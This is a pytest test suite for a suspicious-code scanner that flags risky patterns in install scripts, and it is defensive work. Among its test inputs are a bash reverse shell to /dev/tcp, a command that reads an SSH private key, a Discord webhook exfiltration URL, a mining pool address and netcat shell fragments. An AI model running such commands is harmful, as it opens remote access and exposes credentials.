"""match_patterns end to end: match dictionaries, built-in and custom rules, scan order,
line ends, and the ValueError of custom rules that do not load."""

import re

import pytest
from hypothesis import given, settings
from hypothesis import strategies as st

from korlo.korlo_core import match_patterns

KEYS = ["rule_name", "description", "severity", "file", "line", "matched_text"]


def rule(name, patterns, description="d", severity="s"):
    """One custom rule in flow style; patterns single-quoted so backslashes stay literal."""
    quoted = ", ".join("'" + p.replace("'", "''") + "'" for p in patterns)
    return f"- {{name: {name}, description: {description}, severity: {severity}, patterns: [{quoted}]}}\n"


def hits(content, custom=None):
    """(rule_name, line, matched_text) of every match, in order."""
    return [(m["rule_name"], m["line"], m["matched_text"])
            for m in match_patterns(content, "f", custom)]


def test_match_dictionary_keys_values_and_types():
    [m] = match_patterns("x = 1\n  exec(code)  \n", "pkg/setup.py")
    assert list(m) == KEYS
    assert m == {
        "rule_name": "exec_eval",
        "description": "Dynamic code execution (exec/eval)",
        "severity": "high",
        "file": "pkg/setup.py",
        "line": 2,
        "matched_text": "exec(",
    }
    assert [type(m[k]) for k in KEYS] == [str, str, str, str, int, str]


BUILTIN = [
    # line, rule, description, severity, matched text
    ("eval (payload)", "exec_eval", "Dynamic code execution (exec/eval)", "high", "eval ("),
    ("out = subprocess.check_output(['id'])", "subprocess_spawn",
     "Subprocess/system command execution", "high", "subprocess.check_output("),
    ("child_process.spawn('sh')", "subprocess_spawn",
     "Subprocess/system command execution", "high", "child_process.spawn("),
    ("urllib.request.urlopen(url)", "network_io", "Network I/O in install/setup scripts", "medium",
     "urllib.request.urlopen("),
    ("blob = base64.decodebytes(data)", "base64_decode",
     "Base64 decoding (potential payload obfuscation)", "medium", "base64.decodebytes("),
    ("cat ~/.ssh/id_ed25519", "credential_files", "Access to credential/config files", "critical",
     ".ssh/id_ed25519"),
    ("pool = 'STRATUM+TCP://pool.example:3333'", "crypto_mining",
     "Potential crypto mining indicators", "critical", "STRATUM+TCP"),
    ("/bin/bash -i >& /dev/tcp/host/4242 0>&1", "reverse_shell", "Reverse shell patterns",
     "critical", "/bin/bash -i"),
    ("hook = 'https://discord.com/api/webhooks/1/x'", "data_exfiltration",
     "Potential data exfiltration", "high", "discord.com/api/webhooks"),
]


@pytest.mark.parametrize("line,name,description,severity,matched", BUILTIN)
def test_builtin_rule_families(line, name, description, severity, matched):
    assert match_patterns(line + "\n", "install.py") == [{
        "rule_name": name, "description": description, "severity": severity,
        "file": "install.py", "line": 1, "matched_text": matched}]


ORDER = [
    # Within a line by the pattern's place in its rule, not by the place in the line.
    ("eval(exec(x))", None, [("exec_eval", 1, "exec("), ("exec_eval", 1, "eval(")]),
    # One hit per pattern and line: the leftmost.
    ("exec(a); exec(b)", None, [("exec_eval", 1, "exec(")]),
    # All hits of one rule before those of the next, each rule's hits by line.
    ("exec(os.system('x'))\nexec(y)\n", None,
     [("exec_eval", 1, "exec("), ("exec_eval", 2, "exec("), ("subprocess_spawn", 1, "os.system(")]),
    # Custom rules after every built-in hit, even on earlier lines; custom rules in load order.
    ("TODO FIXME\nexec(x)\n", rule("fixme", ["FIXME"]) + rule("todo", ["TODO"]),
     [("exec_eval", 2, "exec("), ("fixme", 1, "FIXME"), ("todo", 1, "TODO")]),
    # Patterns of one custom rule in their written order; overlapping hits are all kept.
    ("abc\nbc\n", rule("r", ["c", "ab", "abc"]),
     [("r", 1, "c"), ("r", 1, "ab"), ("r", 1, "abc"), ("r", 2, "c")]),
    # Leftmost-first: alternatives in the order written, greedy quantifiers.
    ("abcd", rule("r", ["b|bcd", "bc?", "a.*c"]), [("r", 1, "b"), ("r", 1, "bc"), ("r", 1, "abc")]),
]


@pytest.mark.parametrize("content,custom,expected", ORDER)
def test_scan_order(content, custom, expected):
    assert hits(content, custom) == expected


LINE_ENDS = [
    ("exec(a)\r\nexec(b)\n", None, [("exec_eval", 1, "exec("), ("exec_eval", 2, "exec(")]),
    ("\r\n\r\nexec(x)", None, [("exec_eval", 3, "exec(")]),
    # A lone carriage return does not end a line.
    ("exec(a)\rexec(b)\nexec(c)", None, [("exec_eval", 1, "exec("), ("exec_eval", 2, "exec(")]),
    # The CR of a CR LF is not part of the line; a lone CR, or the first of two, is.
    ("ab\r\nab\rab\r\r\nab\r", rule("tail", ["b.*"]),
     [("tail", 1, "b"), ("tail", 2, "b\rab\r"), ("tail", 3, "b\r")]),
    ("a\r\n\r\nb", rule("ends", ["^$", "b$"]), [("ends", 2, ""), ("ends", 3, "b")]),
]


@pytest.mark.parametrize("content,custom,expected", LINE_ENDS)
def test_line_ends(content, custom, expected):
    assert hits(content, custom) == expected


EMPTY_MATCH = [
    ("xx\n\nax\n", [("star", 1, "xx"), ("star", 2, ""), ("star", 3, "")]),
    ("\n", [("star", 1, "")]),
    ("a\r\n\r\n", [("star", 1, ""), ("star", 2, "")]),
    ("", []),
]


@pytest.mark.parametrize("content,expected", EMPTY_MATCH)
def test_pattern_matching_empty_text_hits_every_line(content, expected):
    assert hits(content, rule("star", ["x*"])) == expected


def test_custom_rule_reusing_a_builtin_name_is_reported_separately():
    custom = rule("exec_eval", ["exec"], description="mine", severity="low")
    assert match_patterns("exec(x)", "a.py", custom) == [
        {"rule_name": "exec_eval", "description": "Dynamic code execution (exec/eval)",
         "severity": "high", "file": "a.py", "line": 1, "matched_text": "exec("},
        {"rule_name": "exec_eval", "description": "mine", "severity": "low", "file": "a.py",
         "line": 1, "matched_text": "exec"},
    ]


@pytest.mark.parametrize("custom", ["", "# only a comment\n", "[]", "\n\n"])
def test_custom_rules_absent_none_or_empty_scan_with_the_builtin_rules(custom):
    content = "exec(x)\nimport os; os.system('id')\n"
    builtin = match_patterns(content, "s.py")
    assert len(builtin) == 2
    assert match_patterns(content, "s.py", None) == builtin
    assert match_patterns(content, "s.py", custom_rules_yaml=None) == builtin
    assert match_patterns(content, "s.py", custom) == builtin


TEXTS = [
    # rule text, (rule_name, description, severity) as reported
    ("- name: true\n  description: 'a ''b'''\n  severity: 5\n  patterns: [x]\n", ("true", "a 'b'", "5")),
    ("- {name: r\u00e9gle, description: \"\u00fcber \\u2014 \u65e5\u672c\", severity: WHATEVER, "
     "patterns: [x]}", ("r\u00e9gle", "\u00fcber \u2014 \u65e5\u672c", "WHATEVER")),
    ("- {name: '', description: '', severity: '', patterns: [x], extra: [{a: 1}]}", ("", "", "")),
    ("- {name: &n r, description: *n, severity: *n, patterns: [x]}", ("r", "r", "r")),
]


@pytest.mark.parametrize("text,reported", TEXTS)
def test_custom_rule_texts_reach_the_match_unchanged(text, reported):
    [m] = match_patterns("x", "f", text)
    assert (m["rule_name"], m["description"], m["severity"]) == reported


def test_filename_is_copied_and_does_not_select_rules():
    for filename in ["", "package.json", "d\u00e9j\u00e0/\u65e5\u672c.py", "a\nb"]:
        [m] = match_patterns("exec(x)", filename)
        assert m["file"] == filename


UNICODE = [
    # pattern, line, matched text: offsets are right after multi-byte characters.
    ("exec", "\u00e9\u20ac\U0001f600 exec", "exec"),
    (r"\w+", "  \u65e5\u672c\u8a9e abc", "\u65e5\u672c\u8a9e"),
    (r"\d+", "n = \u0663\u0664", "\u0663\u0664"),
    (r"\bw\w*", "\u00e9wa wb", "wb"),
    ("(?i)strasse", "STRA\u017f\u017fE", "STRA\u017f\u017fE"),
    (".", "\U0001f600", "\U0001f600"),
    (r"[^a]\s", "a\u00e9\u3000", "\u00e9\u3000"),
]


@pytest.mark.parametrize("pattern,line,matched", UNICODE)
def test_matching_works_on_characters(pattern, line, matched):
    assert hits(line, rule("u", [pattern])) == [("u", 1, matched)]


BAD_RULES = [
    ("{name: a}", "YAML parse error: invalid type: map, expected a sequence"),
    ("- name: r1\n  description: d\n  severity: high\n",
     "YAML parse error: .[0]: missing field `patterns` at line 1 column 3"),
    ("- {name: r, description: d, severity: s, severity: t, patterns: []}",
     "YAML parse error: .[0]: duplicate field `severity` at line 1 column 3"),
    ("- name: r\n  description: d\n  severity: s\n  patterns: 'x'\n",
     "YAML parse error: .[0].patterns: invalid type: string \"x\", expected a sequence at line 4 column 13"),
    ("-", "YAML parse error: .[0]: missing field `name` at line 1 column 2"),
    (rule("a", ["x"]) + "---\n" + rule("b", ["y"]),
     "YAML parse error: deserializing from YAML containing more than one document is not supported"),
    # An unknown anchor is named by the node the alias stands for; the root has no prefix.
    ("*x", "YAML parse error: unknown anchor"),
    ("- *x", "YAML parse error: .[0]: unknown anchor at line 1 column 3"),
    ("- name: r\n  severity: *nowhere\n  description: d\n",
     "YAML parse error: .[0].severity: unknown anchor at line 2 column 13"),
    ("- name: r\n  x: [1, *nowhere]\n", "YAML parse error: .[0].x: unknown anchor at line 2 column 10"),
    # A leading byte-order mark is no character: positions as without it.
    ("\ufeff- name: r\n  description: d\n  severity: s\n",
     "YAML parse error: .[0]: missing field `patterns` at line 1 column 3"),
    ("\ufeff{a: 1}", "YAML parse error: invalid type: map, expected a sequence"),
    # An explicit tag decides the type named.
    ("- !!str 5", "YAML parse error: .[0]: invalid type: string \"5\", expected struct RuleDefinition at line 1 column 3"),
    ("- !!int \"7\"", "YAML parse error: .[0]: invalid type: integer `7`, expected struct RuleDefinition at line 1 column 3"),
    ("- !!bool true",
     "YAML parse error: .[0]: invalid type: boolean `true`, expected struct RuleDefinition at line 1 column 3"),
    ("- !!null \"\"", "YAML parse error: .[0]: invalid type: unit value, expected struct RuleDefinition at line 1 column 3"),
    ("- !!float 5",
     "YAML parse error: .[0]: invalid type: floating point `5.0`, expected struct RuleDefinition at line 1 column 3"),
    ("- {name: r, description: d, severity: s, patterns: !!str 5}",
     "YAML parse error: .[0].patterns: invalid type: string \"5\", expected a sequence at line 1 column 52"),
    ("- name: a\n  bad\n  severity: c",
     "YAML parse error: could not find expected ':' at line 3 column 3, "
     "while scanning a simple key at line 2 column 3"),
    (rule("big", [r"\w{1000}{100}"]),
     "Invalid regex in rule 'big': \\w{1000}{100}: Compiled regex exceeds size limit of 10485760 bytes."),
]


@pytest.mark.parametrize("text,message", BAD_RULES)
def test_rules_that_do_not_load_raise_the_loaders_message(text, message):
    with pytest.raises(ValueError) as info:
        match_patterns("exec(x)\n", "setup.py", text)
    assert type(info.value) is ValueError
    assert info.value.args == (message,)


BAD_PATTERNS = [
    # rule text, the start of the message, the engine's own description of the problem
    (rule("first", ["a"]) + rule("second", ["("]), "Invalid regex in rule 'second': (: regex parse error:\n"
     "    (\n    ^\nerror: ", None),
    (rule("r", ["a", "b", "(?=x)"]), "Invalid regex in rule 'r': (?=x): regex parse error:\n    (?=x)\n",
     "look-around, including look-ahead and look-behind, is not supported"),
    (rule("r", ["(?<!x)y"]), "Invalid regex in rule 'r': (?<!x)y: regex parse error:\n",
     "look-around, including look-ahead and look-behind, is not supported"),
    (rule("r", [r"(a)\1"]), "Invalid regex in rule 'r': (a)\\1: regex parse error:\n    (a)\\1\n",
     "backreferences are not supported"),
]


@pytest.mark.parametrize("text,start,description", BAD_PATTERNS)
def test_patterns_that_do_not_compile_raise_the_engines_message(text, start, description):
    with pytest.raises(ValueError) as info:
        match_patterns("exec(x)\na\n", "setup.py", text)
    message = str(info.value)
    assert message.startswith(start), message
    # Pattern, carets under it at the same indentation, then the one error line.
    layout = re.fullmatch(r"(?s).*: regex parse error:\n    (.*)\n    ( *\^+)\nerror: ([^\n]+)", message)
    assert layout, message
    assert len(layout[2]) <= len(layout[1])
    if description is not None:
        assert layout[3] == description


# Pieces that the built-in rules react to, line ends of every kind and characters that
# fold or measure differently, so that generated texts reach the interesting paths.
PIECES = st.sampled_from([
    "exec(", "eval (", "os.system(", "subprocess.Popen(", "child_process.fork(", "requests.get(",
    "socket.socket(", "socket.connect( (", "atob(", ".env", ".ssh/id_rsa", "XMRIG", "reverse shell",
    "/bin/sh -i", "nc -e", "http://1.2.3.4", "https://\u0661.2.3.4", "DISCORD.COM/api/webhooks",
    "ngro\u212a.io", "\u017ftratum+tcp", "x", "\n", "\r", "\r\n", " ", "\t", "\u00e9", "\u20ac",
    "\U0001f600", "\u2028", "\x00",
])
CONTENT = st.one_of(st.text(), st.lists(st.one_of(PIECES, st.text(max_size=3))).map("".join))
CUSTOM = rule("star", ["x*"]) + rule("wide", [r"(?i)\w+\s", r"\d{1,3}"])


def lines_of(content):
    """The lines as the scan numbers them: split at line feeds, without a CR before one."""
    *ended, last = content.split("\n")
    lines = [line.removesuffix("\r") for line in ended]
    return lines + [last] if last else lines


@settings(derandomize=True, deadline=None, max_examples=300)
@given(CONTENT)
def test_any_content_scans_and_every_match_lies_in_its_line(content):
    lines = lines_of(content)
    builtin = match_patterns(content, "f")
    matches = match_patterns(content, "f", CUSTOM)
    assert matches[:len(builtin)] == builtin
    for m in matches:
        assert list(m) == KEYS
        assert 1 <= m["line"] <= len(lines)
        assert m["matched_text"] in lines[m["line"] - 1]
    # The empty-matching rule reports every line, once, in order.
    assert [m["line"] for m in matches if m["rule_name"] == "star"] == list(range(1, len(lines) + 1))


# pattern, the text it stands for
LITERALS = [("ab", "ab"), ("b", "b"), ("\u00e9\u20ac", "\u00e9\u20ac"), (r"a\r", "a\r"),
            (r"exec\(", "exec(")]


@settings(derandomize=True, deadline=None, max_examples=200)
@given(st.lists(st.sampled_from(["a", "b", "\u00e9", "\u20ac", "\r", "\n", "exec(", " "])).map("".join))
def test_literal_rules_report_exactly_the_lines_that_contain_them(content):
    custom = "".join(rule(f"lit{i}", [pattern]) for i, (pattern, _) in enumerate(LITERALS))
    lines = lines_of(content)
    expected = [(f"lit{i}", n, lit) for i, (_, lit) in enumerate(LITERALS)
                for n, line in enumerate(lines, 1) if lit in line]
    got = hits(content, custom)
    assert got[len(got) - len(expected):] == expected
    assert hits(content) == got[:len(got) - len(expected)]
